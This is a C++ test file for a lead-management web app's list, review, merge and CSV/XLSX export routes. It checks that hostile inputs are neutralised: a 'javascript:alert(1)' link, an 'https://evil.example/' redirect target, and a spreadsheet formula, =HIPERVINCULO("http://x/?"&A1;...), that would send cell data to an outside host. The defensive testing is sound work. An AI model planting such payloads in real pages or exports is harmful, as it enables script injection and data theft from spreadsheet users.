// The lead, merge, export and taxonomy routes through the real route table,
// templates and a SQLite file: answers, redirects, error answers, and the
// exported files read back by real readers (Python's csv module and openpyxl).
#include <gtest/gtest.h>

#include <cstdio>
#include <cstdlib>
#include <fstream>
#include <functional>
#include <nlohmann/json.hpp>

#include "app/services/jobs/export_rows.h"
#include "app/services/jobs/service.h"
#include "app/services/taxonomy.h"
#include "app/util/text.h"
#include "app/config/config.h"
#include "app/web/app.h"
#include "app/web/forms.h"
#include "tests/support/job_fixtures.h"
#include "tests/support/process_engine.h"
#include "tests/support/test_db.h"

namespace glants::web {
namespace {

using testing::DbKind;

// Runs Debian's python3 (the one with python3-openpyxl) on `script` with `file` as
// its argument and returns what it printed.
std::string run_python(const std::string& script, const std::filesystem::path& file) {
  // The directory has to outlive the child process, so it is a local that stays until the function
  // returns. The stream below is a temporary, closed at the end of its own statement, so the
  // script is complete on disk before popen starts Python.
  testing::TempDir dir;
  std::ofstream(dir.path() / "read.py") << script;
  // Standard error is folded into standard output, so a Python traceback ends up in the returned
  // text, where the callers print it when it does not parse as JSON.
  std::string command = "/usr/bin/python3 " + (dir.path() / "read.py").string() + " " + file.string() + " 2>&1";
  std::string output;
  FILE* pipe = popen(command.c_str(), "r");
  // A pipe that fails to open gives an empty string, which the callers' JSON parse rejects just
  // like a traceback.
  if (!pipe) return output;
  char buffer[4096];
  // The byte count from fread is passed to append because the buffer has no terminating zero; a
  // count of 0 ends the loop.
  size_t read = 0;
  while ((read = fread(buffer, 1, sizeof buffer, pipe)) > 0) output.append(buffer, read);
  pclose(pipe);
  return output;
}

class LeadRoutesTest : public ::testing::Test {
 protected:
  void SetUp() override {
    database_ = std::make_unique<testing::TestDatabase>(DbKind::sqlite);
    database_->create_schema();
    process_engine_ = std::make_unique<testing::ScopedProcessEngine>(database_->engine());
    {
      storage::UnitOfWork startup(database_->engine());
      services::taxonomy::TaxonomyService(startup).ensure_defaults();
    }
    app_ = create_web_application(database_->engine(), config::get_settings());
    uow_ = std::make_unique<storage::UnitOfWork>(database_->engine());
    job_ = testing::store_job(*uow_, "Bares", "Rosario")->id;
    other_job_ = testing::store_job(*uow_, "Otros", "Rosario")->id;
  }

  long long add_lead(long long job_id, const std::string& name,
                     const std::function<void(models::Lead&)>& change = {}) {
    models::Lead lead;
    lead.job_id = job_id;
    lead.name = name;
    lead.normalized_name = name;
    lead.source_keyword = "bar";
    lead.created_at = storage::DateTime(std::chrono::seconds(1'700'000'000 + ++stamp_));
    if (change) change(lead);
    auto held = uow_->add(lead);
    uow_->commit();
    return held->id;
  }

  models::Lead stored(long long lead_id) {
    storage::UnitOfWork other(database_->engine());
    return *other.get<models::Lead>(lead_id);
  }

  // The whole body, streamed or not.
  static std::string body_of(const Response& response) {
    std::string body;
    auto add = [&](std::string_view piece) {
      body += piece;
      return true;
    };
    if (response.parts) {
      while (response.parts(add)) {
      }
      return body;
    }
    if (!response.stream) return response.body;
    response.stream(add);
    return body;
  }

  // Splits the target at the first question mark: "/leads?only_new=0" becomes path "/leads" and
  // query "only_new=0". With no question mark, find returns npos and substr takes the whole target
  // as the path.
  Response get(const std::string& target) {
    Request request;
    request.method = "GET";
    auto question = target.find('?');
    request.path = target.substr(0, question);
    if (question != std::string::npos) {
      request.query_string = target.substr(question + 1);
      request.query = parse_urlencoded(request.query_string);
    }
    return app_->router->dispatch(request);
  }

  Response post(const std::string& path, std::multimap<std::string, std::string> form = {},
                const std::string& accept = "") {
    Request request;
    request.method = "POST";
    request.path = path;
    request.form = std::move(form);
    if (!accept.empty()) request.headers["accept"] = accept;
    return app_->router->dispatch(request);
  }
  // A form sent by a person's browser, which asks for a page back.
  Response post_page(const std::string& path, std::multimap<std::string, std::string> form) {
    return post(path, std::move(form), "text/html,application/xhtml+xml,*/*;q=0.8");
  }

  // Passes the text on unparsed, which lets the tests send broken JSON as well as valid JSON.
  Response post_json(const std::string& path, const std::string& body) {
    Request request;
    request.method = "POST";
    request.path = path;
    request.body = body;
    request.content_type = "application/json";
    return app_->router->dispatch(request);
  }

  static std::string location(const Response& response) {
    for (const auto& [name, value] : response.headers) {
      if (name == "Location") return value;
    }
    return "";
  }
  // Compares names exactly, case included, and returns the first match. An absent header and an
  // empty one both read as an empty string.
  static std::string header(const Response& response, const std::string& wanted) {
    for (const auto& [name, value] : response.headers) {
      if (name == wanted) return value;
    }
    return "";
  }

  std::unique_ptr<testing::TestDatabase> database_;
  std::unique_ptr<testing::ScopedProcessEngine> process_engine_;  // for what runs beside the routes (worker entry)
  std::shared_ptr<WebApplication> app_;
  std::unique_ptr<storage::UnitOfWork> uow_;
  long long job_ = 0;
  long long other_job_ = 0;
  int stamp_ = 0;
};

TEST_F(LeadRoutesTest, LeadsIndexHidesHistoricalDuplicatesUnlessOnlyNewIsOff) {
  long long fresh = add_lead(job_, "Bar <b>Nuevo</b>", [](auto& l) {
    l.city = "Cordoba";
    l.latitude = -31.4;
    l.longitude = -64.2;
  });
  long long old = add_lead(other_job_, "Bar Viejo", [](auto& l) { l.city = "CORDOBA"; l.duplicate_scope = "historical"; });
  long long elsewhere = add_lead(job_, "Bar Rosarino", [](auto& l) { l.city = "Rosario"; });

  struct Case {
    const char* target;
    std::vector<long long> shown, hidden;
  } cases[] = {
      {"/leads", {fresh, elsewhere}, {old}},
      {"/leads?only_new=0", {fresh, old, elsewhere}, {}},
      {"/leads?only_new=no&city=cord", {fresh, old}, {elsewhere}},
      {"/leads?only_new=1&city=cord", {fresh}, {old, elsewhere}},
      {"/leads?search=%25", {fresh, elsewhere}, {old}},
  };
  for (const auto& c : cases) {
    Response page = get(c.target);
    ASSERT_EQ(page.status, 200) << c.target;
    std::string html = body_of(page);
    for (long long id : c.shown) EXPECT_NE(html.find("id=\"lead-" + std::to_string(id) + "\""), std::string::npos) << c.target;
    for (long long id : c.hidden) EXPECT_EQ(html.find("id=\"lead-" + std::to_string(id) + "\""), std::string::npos) << c.target;
    EXPECT_EQ(html.find("<b>Nuevo</b>"), std::string::npos) << "names from the web are escaped";
  }
  std::string html = body_of(get("/leads"));
  EXPECT_NE(html.find("Bar &lt;b&gt;Nuevo&lt;/b&gt;"), std::string::npos);
  // The list's data for the script is in the page, its markup escaped for the script element.
  EXPECT_NE(html.find("\\u003cb\\u003eNuevo"), std::string::npos);
  EXPECT_NE(html.find("</html>"), std::string::npos);
  // The map reads its points under the same filters from the map endpoint.
  EXPECT_NE(body_of(get("/api/leads/map")).find("\"lat\":-31.4"), std::string::npos);
  EXPECT_EQ(body_of(get("/api/leads/map?city=rosario")).find("\"lat\":-31.4"), std::string::npos);
}

TEST_F(LeadRoutesTest, ListPagesFollowEachOtherWithTheFiltersWithAndWithoutScripts) {
  std::vector<long long> ids;
  for (int i = 0; i < 130; ++i) ids.push_back(add_lead(i % 2 ? job_ : other_job_, "Bar " + std::to_string(i)));
  std::reverse(ids.begin(), ids.end());  // newest first
  // Without scripts: the first screen holds 100 rows and links to the next page.
  std::string first = body_of(get("/leads"));
  EXPECT_NE(first.find("id=\"lead-" + std::to_string(ids[99]) + "\""), std::string::npos);
  EXPECT_EQ(first.find("id=\"lead-" + std::to_string(ids[100]) + "\""), std::string::npos);
  std::string next = "/leads?after=" + std::to_string(ids[99]);
  EXPECT_NE(first.find("href=\"" + next + "\""), std::string::npos);
  std::string second = body_of(get(next));
  EXPECT_NE(second.find("id=\"lead-" + std::to_string(ids[100]) + "\""), std::string::npos);
  EXPECT_NE(second.find("id=\"lead-" + std::to_string(ids[129]) + "\""), std::string::npos);
  EXPECT_EQ(second.find("id=\"lead-" + std::to_string(ids[99]) + "\""), std::string::npos);
  EXPECT_EQ(second.find("rel=\"next\""), std::string::npos) << "the last page links no further";

  // With scripts: the page endpoint reads on from a lead, with the filters of the job page.
  auto page = nlohmann::json::parse(body_of(get("/api/leads/page?job_id=" + std::to_string(job_) + "&limit=40")));
  ASSERT_EQ(page["rows"].size(), 40u);
  EXPECT_EQ(page["rows"][0][0], ids[0]);
  auto rest = nlohmann::json::parse(body_of(
      get("/api/leads/page?job_id=" + std::to_string(job_) + "&after=" + page["next"].dump() + "&limit=1000")));
  EXPECT_EQ(rest["rows"].size(), 25u);
  EXPECT_TRUE(rest["next"].is_null());
  for (const auto& row : rest["rows"]) EXPECT_NE(std::find(ids.begin(), ids.end(), row[0].get<long long>()), ids.end());
  EXPECT_EQ(get("/api/leads/page?job_id=abc").status, 422);
}

// A list row carries each value of its lead in its place, in the page's HTML as
// in the JSON the page's script reads, and an absent value as empty.
TEST_F(LeadRoutesTest, AListRowShowsEachValueOfItsLeadInItsPlace) {
  long long full = add_lead(job_, "Cervecería Norte", [](auto& l) {
    l.category_group = "gastronomia";
    l.category_text = "Cervecería artesanal";
    l.city = "Rosario";
    l.phone = "0341 155 550101";
    l.email = "hola@norte.com.ar";
    l.email_status = "valido";
    l.phone_valid = 1;
    l.score = 87;
    l.review_status = "approved";
    l.duplicate_scope = "historical";
  });
  long long bare = add_lead(job_, "Kiosco Sur", [](auto& l) { l.category_text = "Kiosco"; });
  const std::string job = std::to_string(job_);
  auto rows = nlohmann::json::parse(body_of(get("/api/leads/page?only_new=0&job_id=" + job)))["rows"];
  ASSERT_EQ(rows.size(), 2u);
  // The newest first: the lead without a city, phone, e-mail or verdicts.
  nlohmann::json expected_bare =
      nlohmann::json::parse(R"([0, "Kiosco Sur", "Kiosco", "", "", "", 0, "pending", 0, null, null, null])");
  expected_bare[0] = bare;
  EXPECT_EQ(rows[0], expected_bare);
  const nlohmann::json& row = rows[1];
  EXPECT_EQ(row[0], full);
  EXPECT_EQ(row[1], "Cervecería Norte");
  EXPECT_EQ(row[2], "Gastronomía") << "the group in words wins over the category text";
  EXPECT_EQ(row[3], "Rosario");
  EXPECT_EQ(row[4], "0341 155 550101");
  EXPECT_EQ(row[5], "hola@norte.com.ar");
  EXPECT_EQ(row[6], 87);
  EXPECT_EQ(row[7], "approved");
  EXPECT_EQ(row[8], 1) << "a lead the bank already held";
  EXPECT_EQ(row[9], nlohmann::json::parse(R"(["E-mail verificado", "badge-verified"])"));
  EXPECT_TRUE(row[10].is_null()) << "a valid phone carries no warning";
  ASSERT_TRUE(row[11].is_array());
  EXPECT_EQ(row[11][0], "+54 9 341 555-0101");

  // The job page's first screen writes the same row as HTML.
  std::string html = body_of(get("/jobs/" + job + "?only_new=0"));
  auto item = [&html](long long id) {
    size_t start = html.find("<li id=\"lead-" + std::to_string(id) + "\">");
    if (start == std::string::npos) return std::string();
    return html.substr(start, html.find("</li>", start) - start);
  };
  std::string written = item(full);
  for (const char* shown : {"Cervecería Norte</a>", "badge-historical", ">Gastronomía</span>", ">Rosario</span>",
                            "+54 9 341 555-0101</a>", "E-mail verificado", "hola@norte.com.ar", ">87</span>",
                            ">Aprobado</span>", "WhatsApp"}) {
    EXPECT_NE(written.find(shown), std::string::npos) << shown << " in " << written;
  }
  std::string plain = item(bare);
  EXPECT_NE(plain.find(">Kiosco</span>"), std::string::npos) << plain;
  EXPECT_EQ(plain.find("badge-historical"), std::string::npos) << plain;
  EXPECT_NE(plain.find(">0</span>"), std::string::npos) << plain;
}

TEST_F(LeadRoutesTest, BulkApprovalRedirectsToTheSameFilters) {
  long long here = add_lead(job_, "Aqui", [](auto& l) { l.city = "Rosario"; l.normalized_phone = "1"; });
  long long historical = add_lead(other_job_, "Historico", [](auto& l) {
    l.city = "Gran Rosario";
    l.normalized_phone = "2";
    l.duplicate_scope = "historical";
  });
  struct Case {
    std::multimap<std::string, std::string> form;
    const char* target;
  } cases[] = {
      {{{"city", "Rosario"}, {"only_new", "1"}}, "/leads?city=Rosario&only_new=1"},
      {{{"search", "a&b"}}, "/leads?search=a%26b"},
      {{{"review_status", "pending"}, {"city", "San Martín"}, {"category_group", "x y"}, {"search", ""}},
       "/leads?review_status=pending&city=San+Mart%C3%ADn&category_group=x+y"},
      {{}, "/leads"},
      // The contact filters come back with the list; they do not narrow the approval.
      {{{"city", "Rosario"}, {"verified_email", "1"}, {"mobile", "1"}, {"only_new", "1"}},
       "/leads?city=Rosario&verified_email=1&mobile=1&only_new=1"},
  };
  for (const auto& c : cases) {
    Response answer = post("/leads/approve-phone", c.form);
    EXPECT_EQ(answer.status, 303);
    EXPECT_EQ(location(answer), c.target);
    EXPECT_TRUE(answer.body.empty());
  }
  EXPECT_EQ(stored(here).review_status, "approved");
  EXPECT_EQ(stored(historical).review_status, "approved");
  // The redirect target's search is the whole text "a&b".
  Request followed;
  followed.query = parse_urlencoded("search=a%26b");
  EXPECT_EQ(followed.query_value("search"), "a&b");
}

// The two leads of job_ are peers through their equal duplicate_group_key, while the reference of
// the second one points to a lead of another job. The primary's website is no web address, so the
// page must leave it out and still offer the social link.
TEST_F(LeadRoutesTest, LeadPageShowsPeersReferenceAndMergedChildren) {
  long long earlier = add_lead(other_job_, "Bar del Banco");
  long long primary = add_lead(job_, "Bar Uno", [&](auto& l) {
    l.duplicate_group_key = "phone:1";
    l.score = 90;
    l.website = "javascript:alert(1)";
    l.facebook_url = "https://facebook.com/baruno";
  });
  long long other = add_lead(job_, "Bar Uno Bis", [&](auto& l) {
    l.duplicate_group_key = "phone:1";
    l.score = 10;
    l.duplicate_reference_lead_id = earlier;
    l.duplicate_scope = "historical";
  });

  // An id that is not a number is refused as invalid input with 422, while a well-formed id that
  // matches nothing gives 404 with a JSON detail.
  EXPECT_EQ(get("/leads/abc").status, 422);
  Response missing = get("/leads/999999");
  EXPECT_EQ(missing.status, 404);
  EXPECT_EQ(nlohmann::json::parse(missing.body), nlohmann::json({{"detail", "Lead no encontrado"}}));

  std::string page = body_of(get("/leads/" + std::to_string(other)));
  EXPECT_NE(page.find("/leads/" + std::to_string(earlier)), std::string::npos) << "reference lead";
  // The lead itself is among its peers, so the merge button names it.
  EXPECT_NE(page.find("action=\"/groups/" + std::to_string(other) + "/merge\""), std::string::npos);

  // The id in the path names the lead that is kept: its peer turns "merged" and then appears on
  // the kept lead's page.
  Response merged = post("/groups/" + std::to_string(primary) + "/merge", {{"next_url", "/leads/" + std::to_string(primary)}});
  EXPECT_EQ(merged.status, 303);
  EXPECT_EQ(location(merged), "/leads/" + std::to_string(primary));
  EXPECT_EQ(stored(other).review_status, "merged");
  page = body_of(get("/leads/" + std::to_string(primary)));
  EXPECT_NE(page.find("Leads fusionados en este"), std::string::npos);
  EXPECT_NE(page.find("href=\"https://facebook.com/baruno\" target=\"_blank\" rel=\"noopener noreferrer\""),
            std::string::npos);
  EXPECT_EQ(page.find("javascript:alert"), std::string::npos) << "only http links are offered";

  // An unknown lead answers 500 here, unlike the 404 of the lead page. The next line repeats a
  // finished merge, which still redirects, and a next_url on another site is replaced by "/".
  EXPECT_EQ(post("/groups/999999/merge").status, 500);
  EXPECT_EQ(location(post("/groups/" + std::to_string(primary) + "/merge", {{"next_url", "https://otro.sitio/"}})), "/");
}

TEST_F(LeadRoutesTest, LeadPageOpensTheWhatsappChat) {
  long long with_chat = add_lead(job_, "Heladería", [](auto& l) { l.whatsapp = "5493415550101"; });
  std::string page = body_of(get("/leads/" + std::to_string(with_chat)));
  EXPECT_NE(page.find(R"(<a href="https://wa.me/5493415550101" target="_blank" rel="noopener noreferrer")"),
            std::string::npos);
  EXPECT_NE(page.find(">+54 9 341 555-0101</a>"), std::string::npos) << "shown in its display form";

  long long without = add_lead(job_, "Kiosco");
  page = body_of(get("/leads/" + std::to_string(without)));
  EXPECT_EQ(page.find("wa.me"), std::string::npos);
  EXPECT_NE(page.find(R"(<dt>WhatsApp</dt><dd><span class="muted">—</span></dd>)"), std::string::npos);
  EXPECT_EQ(page.find(R"(<span class="badge badge-neutral"></span>)"), std::string::npos) << "no empty category badge";
}

TEST_F(LeadRoutesTest, LeadPageShowsTheVerdictsOnItsContacts) {
  struct Case {
    const char* name;
    std::optional<std::string> email_status;
    std::optional<int> phone_valid;
    std::optional<std::string> phone_type;
    std::vector<std::string> shown;
    std::vector<std::string> not_shown;
  };
  const Case cases[] = {
      {"Verificado", "valido", 1, "movil", {"E-mail verificado", "El dominio recibe correo", "Celular válido de Argentina"},
       {"Dominio sin correo", "Teléfono inválido"}},
      {"Sin correo", "sin_mx", 0, "otro", {"Dominio sin correo", "Teléfono inválido", "no recibe correo",
                                           "No es un número válido de Argentina"},
       {"E-mail verificado"}},
      {"Inexistente", "dominio_inexistente", 1, "fijo", {"Dominio sin correo", "El dominio no existe",
                                                         "Teléfono fijo válido de Argentina"},
       {"E-mail verificado", "Teléfono inválido"}},
      // Stored before the checks: nothing claimed either way.
      {"Anterior", std::nullopt, std::nullopt, std::nullopt, {"Sin verificar"},
       {"E-mail verificado", "Dominio sin correo", "Teléfono inválido"}},
  };
  for (const Case& item : cases) {
    SCOPED_TRACE(item.name);
    long long id = add_lead(job_, item.name, [&](auto& l) {
      l.email = "info@negocio.com.ar";
      l.email_status = item.email_status;
      l.phone = "5493415551234";
      l.normalized_phone = "3415551234";
      l.phone_valid = item.phone_valid;
      l.phone_type = item.phone_type;
    });
    std::string page = body_of(get("/leads/" + std::to_string(id)));
    for (const std::string& text : item.shown) EXPECT_NE(page.find(text), std::string::npos) << text;
    for (const std::string& text : item.not_shown) EXPECT_EQ(page.find(text), std::string::npos) << text;
  }
  // Without an e-mail or a phone there is no verdict to show.
  long long bare = add_lead(job_, "Sin contactos", [](auto& l) { l.email_status = "valido"; l.phone_valid = 0; });
  std::string page = body_of(get("/leads/" + std::to_string(bare)));
  for (const char* text : {"E-mail verificado", "Teléfono inválido", "Sin verificar"}) {
    EXPECT_EQ(page.find(text), std::string::npos) << text;
  }
}

TEST_F(LeadRoutesTest, LeadListsFilterAndMarkTheContacts) {
  add_lead(job_, "Correo bueno", [](auto& l) { l.email = "a@bueno.com.ar"; l.email_status = "valido"; });
  add_lead(job_, "Correo muerto", [](auto& l) {
    l.email = "a@muerto.com.ar";
    l.email_status = "dominio_inexistente";
    l.phone = "54123456789";
    l.normalized_phone = "123456789";
    l.phone_type = "otro";
    l.phone_valid = 0;
  });
  add_lead(job_, "Con celular", [](auto& l) {
    l.phone = "543415551234";
    l.normalized_phone = "3415551234";
    l.phone_type = "movil";
    l.phone_valid = 1;
  });
  std::string all = body_of(get("/leads?only_new=0"));
  for (const char* text : {"E-mail verificado", "Dominio sin correo", "Teléfono inválido"}) {
    EXPECT_NE(all.find(text), std::string::npos) << text;
  }
  std::string verified = body_of(get("/leads?only_new=0&verified_email=1"));
  EXPECT_NE(verified.find("Correo bueno"), std::string::npos);
  EXPECT_EQ(verified.find("Correo muerto"), std::string::npos);
  EXPECT_EQ(verified.find("Con celular</a>"), std::string::npos);
  EXPECT_NE(verified.find("name=\"verified_email\" value=\"1\" checked"), std::string::npos) << "the form shows the filter";
  std::string mobile = body_of(get("/jobs/" + std::to_string(job_) + "?mobile=1"));
  EXPECT_NE(mobile.find("Con celular</a>"), std::string::npos);
  EXPECT_EQ(mobile.find("Correo bueno</a>"), std::string::npos);
}

TEST_F(LeadRoutesTest, ReviewFormQuickReviewAndJsonReview) {
  long long id = add_lead(job_, "Bar", [](auto& l) { l.notes = "Llamar"; });
  std::string path = "/leads/" + std::to_string(id);

  Response quick = post(path + "/quick-review", {{"review_status", "approved"}, {"next_url", "/leads?job_id=3&only_new=0"}});
  EXPECT_EQ(quick.status, 303);
  EXPECT_EQ(location(quick), "/leads?job_id=3&only_new=0");
  EXPECT_EQ(stored(id).review_status, "approved");
  EXPECT_EQ(stored(id).notes, "Llamar");
  EXPECT_EQ(location(post(path + "/quick-review", {{"review_status", "pending"}, {"next_url", "https://evil.example/"}})), "/");
  EXPECT_EQ(post(path + "/quick-review").status, 422);
  EXPECT_EQ(post("/leads/999999/quick-review", {{"review_status", "approved"}}).status, 404);

  Response reviewed = post(path + "/review", {{"review_status", "discarded"}, {"notes", ""}});
  EXPECT_EQ(reviewed.status, 303);
  EXPECT_EQ(location(reviewed), path);
  EXPECT_EQ(stored(id).review_status, "discarded");
  EXPECT_FALSE(stored(id).notes.has_value());
  EXPECT_EQ(post(path + "/review", {{"review_status", "ok"}}).status, 500) << "shorter than 3 characters";
  EXPECT_EQ(post(path + "/review", {{"review_status", "approved"}, {"notes", std::string(2001, 'x')}}).status, 500);
  EXPECT_EQ(stored(id).review_status, "discarded") << "a refused review changes nothing";
  EXPECT_EQ(post(path + "/review", {{"notes", "x"}}).status, 422);
  EXPECT_EQ(post("/leads/999999/review", {{"review_status", "approved"}}).status, 404);
  // A browser gets the lead page back: both problems at once, by label, beside their fields, the notes kept.
  const std::string long_notes = std::string(2000, 'n') + "ñ";
  Response refused = post_page(path + "/review", {{"review_status", "ok"}, {"notes", long_notes}});
  EXPECT_EQ(refused.status, 422);
  for (const char* part : {"<a href=\"#review-status\">Estado debe ser uno de la lista</a>",
                           "<a href=\"#review-notes\">Notas admite hasta 2000 caracteres; tiene 2001</a>",
                           "aria-describedby=\"review-status-error\"",
                           "aria-describedby=\"review-notes-error review-notes-hint\""}) {
    EXPECT_NE(refused.body.find(part), std::string::npos) << part;
  }
  EXPECT_NE(refused.body.find(">" + long_notes + "</textarea>"), std::string::npos) << "the notes as typed";
  EXPECT_EQ(post_page(path + "/review", {{"notes", "x"}}).body.find("Estado es obligatorio") == std::string::npos, false);
  EXPECT_EQ(stored(id).review_status, "discarded") << "a refused review changes nothing";
  EXPECT_EQ(post_page(path + "/review", {{"review_status", "approved"}, {"notes", "Llamar el lunes"}}).status, 303);
  EXPECT_EQ(stored(id).notes, "Llamar el lunes");

  Response api = post_json("/api" + path + "/review", R"({"review_status": " approved "})");
  EXPECT_EQ(api.status, 200);
  EXPECT_EQ(nlohmann::json::parse(api.body),
            nlohmann::json({{"lead", {{"id", id}, {"review_status", "approved"}, {"job_id", job_}}}}));
  struct Case {
    const char* body;
    int status;
  } cases[] = {{R"({})", 400}, {R"({"review_status": null})", 400}, {R"({"review_status": "  "})", 400},
               {R"([1, 2])", 500}, {"no es json", 500}};
  for (const auto& c : cases) {
    Response answer = post_json("/api" + path + "/review", c.body);
    EXPECT_EQ(answer.status, c.status) << c.body;
    if (c.status == 400) {
      EXPECT_EQ(nlohmann::json::parse(answer.body)["detail"], "review_status es obligatorio");
    }
  }
  EXPECT_EQ(post_json("/api/leads/999999/review", R"({"review_status": "approved"})").status, 404);
  EXPECT_EQ(nlohmann::json::parse(post_json("/api" + path + "/review", R"({"review_status": 123})").body)["lead"]["review_status"],
            "123");
}

TEST_F(LeadRoutesTest, CsvExportReadsBackWithARealCsvReader) {
  add_lead(job_, "Pizzería, La Nona", [](auto& l) {
    l.review_status = "approved";
    l.category_text = "Pizzería";
    l.phone = "543415550101";
    l.rating = 4.0;
    l.review_count = 12;
    l.score = 75;
    l.duplicate_group_key = "phone:543415550101";
    l.city = "Córdoba";
    l.duplicate_scope = "historical";
    // The contact verdicts stay out of the CSV's 17 columns.
    l.email_status = "valido";
    l.phone_type = "fijo";
    l.phone_valid = 1;
    l.whatsapp = "5493415550101";  // the CSV keeps exactly its columns
  });
  add_lead(job_, "Bar \"El Puerto\"\nRosario", [](auto& l) {
    l.review_status = "approved";
    l.category_group = "gastronomia";
    l.rating = 0.0;
    l.review_count = 0;
    l.source_keyword = "";
    l.merged_into_lead_id = 1;
  });
  add_lead(job_, "Cañada pendiente");
  add_lead(other_job_, "De otro trabajo", [](auto& l) { l.review_status = "approved"; });

  EXPECT_EQ(get("/jobs/999999/export.csv").status, 404);
  long long empty_job = testing::store_job(*uow_, "Sin leads")->id;
  EXPECT_EQ(body_of(get("/jobs/" + std::to_string(empty_job) + "/export.csv")),
            "id,job_id,review_status,name,category_group,phone,email,website,city,province,country,rating,"
            "review_count,score,duplicate_group_key,merged_into_lead_id,source_keyword\r\n");

  Response answer = get("/jobs/" + std::to_string(job_) + "/export.csv?review_status=approved&city=&search=");
  ASSERT_EQ(answer.status, 200);
  EXPECT_EQ(answer.content_type, "text/csv; charset=utf-8");
  EXPECT_EQ(header(answer, "Content-Disposition"), "attachment; filename=\"job_" + std::to_string(job_) + "_glants.csv\"");
  std::string csv = body_of(answer);
  EXPECT_EQ(csv.rfind("id,job_id,review_status,name,category_group,phone,email,website,city,province,country,rating,"
                      "review_count,score,duplicate_group_key,merged_into_lead_id,source_keyword\r\n",
                      0),
            0u)
      << "header first, no byte-order mark";
  EXPECT_NE(csv.find("\"Pizzer\xC3\xAD" "a, La Nona\""), std::string::npos);
  EXPECT_EQ(csv.substr(csv.size() - 2), "\r\n");

  testing::TempDir dir;
  std::ofstream(dir.path() / "leads.csv", std::ios::binary) << csv;
  std::string rows = run_python(R"(import csv, json, sys
with open(sys.argv[1], newline="", encoding="utf-8") as f:
    print(json.dumps(list(csv.reader(f))))
)",
                                dir.path() / "leads.csv");
  auto parsed = nlohmann::json::parse(rows, nullptr, false);
  ASSERT_TRUE(parsed.is_array()) << rows;
  ASSERT_EQ(parsed.size(), 3u) << "the header and the two approved leads of the job, historical included";
  EXPECT_EQ(parsed[1], nlohmann::json({"2", std::to_string(job_), "approved", "Bar \"El Puerto\"\nRosario", "gastronomia",
                                       "", "", "", "", "", "", "", "", "0", "", "1", ""}));
  EXPECT_EQ(parsed[2], nlohmann::json({"1", std::to_string(job_), "approved", "Pizzería, La Nona", "Pizzería",
                                       "543415550101", "", "", "Córdoba", "", "", "4.0", "12", "75",
                                       "phone:543415550101", "", "bar"}));

  std::string filtered_out = body_of(get("/jobs/" + std::to_string(job_) + "/export.csv?search=zzz"));
  EXPECT_EQ(std::count(filtered_out.begin(), filtered_out.end(), '\n'), 1);
}

// Texts a business can give itself or a page can leave in a row: both files stay
// valid, read back as stored (bad bytes as U+FFFD), and never hold a live formula.
TEST_F(LeadRoutesTest, ExportsCarryHostileTextsSafelyAndWhole) {
  const std::string formula = "=HIPERVINCULO(\"http://x/?\"&A1;\"clic\")";
  const std::string bad_bytes = "Caf\xE9 \xFF\xFE fin";
  const std::string non_characters = "Uno \xEF\xBF\xBE dos \xEF\xBF\xBF";
  add_lead(job_, formula, [](auto& l) { l.category_group = "+cat"; l.email = "@mail"; l.city = "-Rosario"; l.rating = 0.00001; });
  add_lead(job_, bad_bytes, [&](auto& l) { l.city = non_characters; l.category_group = "\tTab"; l.province = "\rCR"; });
  add_lead(job_, "_x0041_ literal _X00e9_");

  std::string csv = body_of(get("/jobs/" + std::to_string(job_) + "/export.csv"));
  testing::TempDir dir;
  std::ofstream(dir.path() / "leads.csv", std::ios::binary) << csv;
  // Python's csv reader with strict UTF-8: a byte that is not UTF-8 fails it.
  std::string rows = run_python(R"(import csv, json, sys
with open(sys.argv[1], newline="", encoding="utf-8", errors="strict") as f:
    print(json.dumps(list(csv.reader(f))))
)",
                                dir.path() / "leads.csv");
  auto parsed = nlohmann::json::parse(rows, nullptr, false);
  ASSERT_TRUE(parsed.is_array()) << rows;
  ASSERT_EQ(parsed.size(), 4u);
  const auto& formula_row = parsed[3];  // the oldest lead is last
  EXPECT_EQ(formula_row[3], "'" + formula);
  EXPECT_EQ(formula_row[4], "'+cat");
  EXPECT_EQ(formula_row[6], "'@mail");
  EXPECT_EQ(formula_row[8], "'-Rosario");
  EXPECT_EQ(formula_row[11], "0.00001") << "a plain decimal, not 1e-05";
  const auto& bytes_row = parsed[2];
  EXPECT_EQ(bytes_row[3], "Caf\uFFFD \uFFFD\uFFFD fin");
  EXPECT_EQ(bytes_row[4], "'\tTab");
  EXPECT_EQ(bytes_row[9], "'\rCR");

  std::ofstream(dir.path() / "leads.xlsx", std::ios::binary) << body_of(get("/jobs/" + std::to_string(job_) + "/export.xlsx"));
  std::string read = run_python(R"(import json, sys, openpyxl
sheet = openpyxl.load_workbook(sys.argv[1]).active
print(json.dumps([[cell.value for cell in row] for row in sheet.iter_rows()]))
)",
                                dir.path() / "leads.xlsx");
  auto book = nlohmann::json::parse(read, nullptr, false);
  ASSERT_TRUE(book.is_array()) << read.substr(0, 2000);
  ASSERT_EQ(book.size(), 4u) << "no row lost";
  EXPECT_EQ(book[3][3], formula) << "a text cell, left as typed";
  EXPECT_EQ(book[2][3], "Caf\uFFFD \uFFFD\uFFFD fin");
  EXPECT_EQ(book[2][8], "Uno \uFFFD dos \uFFFD");
  // openpyxl gives the stored form back as it is; the escape of "_" is for readers that
  // decode "_xHHHH_" (Excel, LibreOffice), read back below.
  EXPECT_EQ(book[1][3], "_x005F_x0041_ literal _x005F_X00e9_");

  // LibreOffice decodes "_xHHHH_" as the standard says: the literal text comes back as
  // stored, and no row is dropped. Its CSV filter writes UTF-8 (76), comma, quotes.
  std::string command = "HOME=" + dir.path().string() + " soffice --headless --norestore --convert-to "
                        "'csv:Text - txt - csv (StarCalc):44,34,76' --outdir " + (dir.path() / "lo").string() + " " +
                        (dir.path() / "leads.xlsx").string() + " >/dev/null 2>&1";
  ASSERT_EQ(std::system(command.c_str()), 0) << "LibreOffice (libreoffice-calc-nogui) converts the sheet";
  std::string office = run_python(R"(import csv, json, sys
with open(sys.argv[1], newline="", encoding="utf-8", errors="strict") as f:
    print(json.dumps(list(csv.reader(f))))
)",
                                  dir.path() / "lo" / "leads.csv");
  auto sheet = nlohmann::json::parse(office, nullptr, false);
  ASSERT_TRUE(sheet.is_array()) << office.substr(0, 2000);
  ASSERT_EQ(sheet.size(), 4u) << "no row lost";
  EXPECT_EQ(sheet[1][3], "_x0041_ literal _X00e9_");
  EXPECT_EQ(sheet[2][3], "Caf\uFFFD \uFFFD\uFFFD fin");
  EXPECT_EQ(sheet[3][3], formula);
}

// Stored columns are bounded, so the limit of a cell is checked on the cell text itself.
TEST(SpreadsheetCellText, CountsCharactersAsSpreadsheetsDo) {
  std::string long_text;
  for (int i = 0; i < 20008; ++i) long_text += "\xC3\xB1";  // "ñ": 20 008 characters, 40 016 bytes
